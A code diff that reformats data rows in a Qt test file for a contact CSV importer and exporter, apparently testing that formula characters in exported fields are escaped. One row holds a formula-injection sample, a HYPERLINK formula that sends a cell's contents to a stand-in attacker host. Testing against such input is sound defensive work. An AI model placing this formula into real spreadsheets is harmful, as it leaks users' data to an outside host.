@@ -154,9 +154,10 @@ private slots:
                "email[] jose@example.de";
         // A mail program's export: UTF-16 with a mark, every field quoted, CR LF.
         QTest::newRow("UTF-16 LE, every field quoted")
-            << utf16le(QString::fromUtf8(crlf("\"First Name\",\"Last Name\",\"E-mail Address\",\"Mobile Phone\",\"Notes\"\n"
-                                              "\"Zo\xC3\xAB\",\"Doe\",\"zoe@example.com\",\"+1 555 0100\",\"\xE2\x98\x95, "
-                                              "\"\"black\"\"\"\n")))
+            << utf16le(
+                   QString::fromUtf8(crlf("\"First Name\",\"Last Name\",\"E-mail Address\",\"Mobile Phone\",\"Notes\"\n"
+                                          "\"Zo\xC3\xAB\",\"Doe\",\"zoe@example.com\",\"+1 555 0100\",\"\xE2\x98\x95, "
+                                          "\"\"black\"\"\"\n")))
             << "n Doe;Zoë;;;\ntel[cell] +1 555 0100\nemail[] zoe@example.com\nnote ☕, \"black\"";
         QTest::newRow("headers in any case and spacing")
             << QByteArray(" first name ,LAST NAME,e_mail,Zip Code,Cell,Title,Company Name,Full Name\n"
@@ -287,7 +288,8 @@ private slots:
             << "2:2 fn Notes\nfield Custom=x\n3:3 fn Company\nfield Custom=y" << 0;
         QTest::newRow("a header-like line inside a quoted field")
             << QByteArray("Name,Custom\nAnn,\"x\nFirst Name,Last Name\n\"\n")
-            << "2:2 fn Ann\nfield Custom=x\\nFirst Name,Last Name\\n" << 0;
+            << "2:2 fn Ann\nfield Custom=x\\nFirst Name,Last Name\\n"
+            << 0;
     }
     void linesBeforeHeader() {
         QFETCH(QByteArray, bytes);
@@ -382,9 +384,8 @@ private slots:
         QTest::newRow("formula characters") << "=SUM(A1)"
                                             << "+1 555\r\n-Anna-\r\n@home";
         // A name from a received card; texts that really start with apostrophes.
-        QTest::newRow("formulas and apostrophes")
-            << "=HYPERLINK(\"http://attacker.example/?x=\"&A2,\"Open\")"
-            << "'=1+2\r\n''-x\r\n'";
+        QTest::newRow("formulas and apostrophes") << "=HYPERLINK(\"http://attacker.example/?x=\"&A2,\"Open\")"
+                                                  << "'=1+2\r\n''-x\r\n'";
         QTest::newRow("a name of apostrophes before a formula") << "''@x"
                                                                 << "-Anna-";
         QTest::newRow("empty details") << "Anna"
